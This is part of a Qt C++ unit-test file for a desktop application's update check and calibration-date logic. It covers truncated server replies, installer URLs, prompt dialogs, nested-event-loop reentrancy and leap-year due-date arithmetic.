        QTest::newRow("installer name broken off after its ending, automatic: silent")
            << QByteArray("Ver=1.26.15\nSetup_1_26_15.exe+") << 200 << false << false << QStringList() << QString();
        QTest::newRow("installer name whole with its end signs")
            << QByteArray("Ver=1.26.15\nSetup_1_26_15.exe+=\n") << 200 << false << false
            << QStringList({"This new version is available: 1.26.15\n Do you want this upgrade ?"})
            << archive + "Setup_1_26_15Dalvier.dmg";
        // Other places an answer can break off, and answers with more in them.
        QTest::newRow("broken off after the version's line, manual")
            << QByteArray("Ver=1.26.15\n") << 200 << true << false
            << QStringList({"Upgrade information not found on the server:\n Ver=1.26.15\n"}) << QString();
        // The lone carriage return does not end the line, so this counts as a single line and is
        // passed over like the empty body.
        QTest::newRow("broken off inside the version's line end: nothing")
            << QByteArray("Ver=1.26.15\r") << 200 << true << false << QStringList() << QString();
        QTest::newRow("broken off inside the installer's line end: the name is whole")
            << QByteArray("Ver=1.26.15\r\nSetup_1_26_15.exe+=\r") << 200 << false << false
            << QStringList({"This new version is available: 1.26.15\r\n Do you want this upgrade ?"})
            << archive + "Setup_1_26_15Dalvier.dmg";
        QTest::newRow("lines after the installer's are not read")
            << QByteArray("Ver=1.26.15\nSetup_1_26_15.exe+=\nNotes: faster export\n") << 200 << false << false
            << QStringList({"This new version is available: 1.26.15\n Do you want this upgrade ?"})
            << archive + "Setup_1_26_15Dalvier.dmg";
        QTest::newRow("a portal's page of one line, manual: nothing")
            << QByteArray("<html><body>Please sign in</body></html>") << 200 << true << false << QStringList()
            << QString();
    }

    void updateCheck()
    {
        QFETCH(QByteArray, body);
        QFETCH(int, status);
        QFETCH(bool, manual);
        QFETCH(bool, force);
        QFETCH(QStringList, messages);
        QFETCH(QString, opened);
        m_http->Set("/app/Dalvier/WinUser/VexloUpdate.txt", body, status);
        // Answers are set before the check starts, because the boxes are answered while the reply
        // is being handled. The action answer is given only to the row that is meant to reach the
        // up-to-date box.
        if (force)
            TestKit::Prompts().AnswerAction(true);
        // Accepts the offer where there is one; in the rows that report a failure it merely closes
        // the message.
        TestKit::Prompts().AnswerMessage(Prompter::Ok);
        m_app->m_manualUpdateCheck = manual;
        QSignalSpy replies(m_app, &CMainApp::GetText);
        m_app->UpgradeCheck();
        QTRY_COMPARE(replies.count(), 1);
        QCOMPARE(TestKit::Prompts().Texts("message"), messages);
        // The up-to-date box may appear in the forced row alone; elsewhere its appearance would
        // mean that a differing version or a bad answer was taken for the current one.
        QCOMPARE(TestKit::Prompts().Texts("action").size(), force ? 1 : 0);
        QVERIFY(TestKit::Prompts().Texts("dialog").isEmpty());
        if (opened.isEmpty()) {
            QVERIFY(TestKit::OpenedUrls().isEmpty());
        } else {
            QCOMPARE(TestKit::OpenedUrls().size(), 1);
            QCOMPARE(TestKit::OpenedUrls().first().toString(), m_app->ServerAddress() + opened);
        }
    }

    void manualCheckUpToDate()
    {
        m_http->Set("/app/Dalvier/WinUser/VexloUpdate.txt", "Ver=1.26.14\nSetup.exe");
        m_app->m_manualUpdateCheck = true;
        m_app->UpgradeCheck();
        // The flag is cleared when the check has been dealt with, so it serves as the sign that
        // the reply was handled.
        QTRY_VERIFY(!m_app->m_manualUpdateCheck);
        // Asked through the prompter: the box with its own "Force Update" button.
        QCOMPARE(TestKit::Prompts().Texts("action"), QStringList({"This application is up to date: 1.26.14"}));
        QCOMPARE(TestKit::Prompts().calls.first().action, QString("Force Update"));
        QVERIFY(TestKit::Prompts().Texts("dialog").isEmpty());
        QVERIFY(TestKit::Prompts().Texts("message").isEmpty());
        // No answer was prepared for the box, so the update is not forced, and the check must end
        // without an offer and without opening anything.
        QVERIFY(TestKit::OpenedUrls().isEmpty());
    }

    void replyArrivingWhileABoxIsOpen()
    {
        // The up-to-date box runs a nested event loop; an update text handled in
        // it must not take the installer line away from the check that is waiting.
        const QString archive = m_app->ServerAddress() + "/app/Dalvier/MacUserArchives/";
        // The answer to the box is computed by running a second check, as a reply arriving in the
        // nested loop would. The inner check runs to its end, opening its installer, before the
        // outer one gets its answer.
        TestKit::Prompts().AnswerActionWith([this]() {
            m_app->UpgradeCheckVersion("Ver=1.26.15\nSetup_1_26_15.exe");
            return true;  // "Force Update"
        });
        // Two acceptances are needed: the inner check uses the first for its offer, the outer one
        // the second after the forced update.
        TestKit::Prompts().AnswerMessage(Prompter::Ok);
        TestKit::Prompts().AnswerMessage(Prompter::Ok);
        m_app->m_manualUpdateCheck = true;
        m_app->UpgradeCheckVersion("Ver=1.26.14\nSetup.exe");
        // The inner installer comes first and the outer one second, with its own name. If both
        // checks shared one stored installer line, the second address would repeat the first.
        QCOMPARE(TestKit::OpenedUrls().size(), 2);
        QCOMPARE(TestKit::OpenedUrls().at(0).toString(), archive + "Setup_1_26_15Dalvier.dmg");
        QCOMPARE(TestKit::OpenedUrls().at(1).toString(), archive + "SetupDalvier.dmg");
    }

    void manualCheckFailureIsReported()
    {
        m_http->Set("/app/Dalvier/WinUser/VexloUpdate.txt", "gone", 404);
        m_app->m_manualUpdateCheck = true;
        m_app->UpgradeCheck();
        QTRY_VERIFY(!m_app->m_manualUpdateCheck);
        QCOMPARE(TestKit::Prompts().Texts("message").size(), 1);
        QVERIFY(TestKit::Prompts().Texts("message").first().startsWith("Upgrade information not found on the server:"));
    }

    void calibrationDateUpdate_data()
    {
        QTest::addColumn<QDate>("today");
        QTest::addColumn<int>("days");
        QTest::addColumn<QDate>("cal");
        QTest::addColumn<QDate>("due");
        // The due date is one year after the calibration date. 2025 has no 29 February, so it
        // falls on the 28th and does not run over into March.
        QTest::newRow("leap day") << QDate(2024, 2, 29) << 0 << QDate(2024, 2, 29) << QDate(2025, 2, 28);
        // Ten days before 10 March 2024 is 29 February, as that year has a leap day; the days are
        // taken off first and the year is added to the result.
        QTest::newRow("days back") << QDate(2024, 3, 10) << 10 << QDate(2024, 2, 29) << QDate(2025, 2, 28);
        QTest::newRow("plain") << QDate(2023, 6, 15) << 1 << QDate(2023, 6, 14) << QDate(2024, 6, 14);
    }

    void calibrationDateUpdate()
    {
        QFETCH(QDate, today);
        QFETCH(int, days);
        QFETCH(QDate, cal);
        QFETCH(QDate, due);
        // Noon in the clock's own zone keeps the date the same whichever zone is set; a time near
        // midnight could fall on a neighbouring day.
        Clock::SetNow(QDateTime(today, QTime(12, 0), Clock::Zone()));
        QDate calDate, dueDate;
        // Without a current logger the two dates are left untouched, and a newly made QDate is
        // invalid. The same call is repeated below with a logger, so only the logger makes the
        // difference.
        m_app->UpdateCalCertDate(days, &calDate, &dueDate);
        QVERIFY2(!calDate.isValid(), "no current logger: nothing happens");
        m_app->m_loggers << Logger("4S1", "");
        m_app->m_currentLogger = 0;
        m_app->UpdateCalCertDate(days, &calDate, &dueDate);
        QCOMPARE(calDate, cal);
        QCOMPARE(dueDate, due);
    }
};

VEXLO_TEST_MAIN(TestServerLink)
#include "tst_serverlink.moc"
